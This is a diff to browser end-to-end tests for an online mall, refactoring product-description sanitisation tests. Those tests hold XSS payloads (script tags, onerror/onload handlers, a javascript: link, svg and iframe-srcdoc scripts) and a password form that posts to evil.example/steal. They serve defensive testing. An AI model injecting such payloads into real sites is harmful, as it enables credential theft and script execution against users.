@@ -42,6 +42,15 @@ async function pickArea(page: Page, names: [string, string, string]): Promise<vo
   await expect.poll(() => Promise.all(['province', 'city', 'district'].map(field))).toEqual(names)
 }
 
+/** Product 101 with the given long description, opened on its detail page by a logged-in buyer. */
+async function describedProduct(content: string): Promise<{ page: Page; content: ReturnType<Page['locator']> }> {
+  await h().control('/__test/products/101', { content })
+  const page = await h().newPage()
+  await h().loginAs(page)
+  await h().open(page, '/pages/mall/detail?id=101')
+  return { page, content: frame(page).locator('.detail__content') }
+}
+
 async function balanceFen(userId: number): Promise<number> {
   return (await h().control<{ data: { balance_fen: number } }>(`/__test/users/${userId}`, undefined, 'GET')).data.balance_fen
 }
@@ -200,33 +209,23 @@ describe('the mall in the browser', () => {
   })
 
   it('a description with an unclosed dropped tag still shows the text after it', async () => {
-    await h().control('/__test/products/101', {
-      content:
-        '<p>明前头采</p><form action="https://evil.example/steal"><input name="pwd"><p>七天无理由退换</p>' +
+    const { content } = await describedProduct(
+      '<p>明前头采</p><form action="https://evil.example/steal"><input name="pwd"><p>七天无理由退换</p>' +
         '<math><mi>x</mi><p>冲泡水温85度</p><button>领奖</button>',
-    })
-    const page = await h().newPage()
-    await h().loginAs(page)
-    await h().open(page, '/pages/mall/detail?id=101')
-    const content = frame(page).locator('.detail__content')
+    )
     await expect.poll(() => content.locator('p').allTextContents()).toEqual(['明前头采', '七天无理由退换', '冲泡水温85度'])
     expect(await content.locator('form, input, button, math').count()).toBe(0)
   })
 
   it('a hostile product description is drawn sanitised: no script runs, no handler, no javascript: link', async () => {
-    await h().control('/__test/products/101', {
-      content:
-        '<p id="safe">产地直发</p><script>window.__pwned = "script"</script>' +
+    const { page, content } = await describedProduct(
+      '<p id="safe">产地直发</p><script>window.__pwned = "script"</script>' +
         '<img src="/static/products/p1.png" onerror="window.__pwned = \'onerror\'" onload="window.__pwned = \'onload\'">' +
         '<img src="x" onerror="window.__pwned = \'broken\'">' +
         '<a href="javascript:window.__pwned=\'link\'">点我领奖</a>' +
         '<svg onload="window.__pwned=\'svg\'"></svg><iframe srcdoc="<script>parent.__pwned=\'iframe\'</script>"></iframe>' +
         '<style>.detail{display:none}</style>',
-    })
-    const page = await h().newPage()
-    await h().loginAs(page)
-    await h().open(page, '/pages/mall/detail?id=101')
-    const content = frame(page).locator('.detail__content')
+    )
     await expect.poll(() => content.textContent()).toBe('产地直发点我领奖')
     await content.getByText('点我领奖').click()
     await page.waitForTimeout(500)
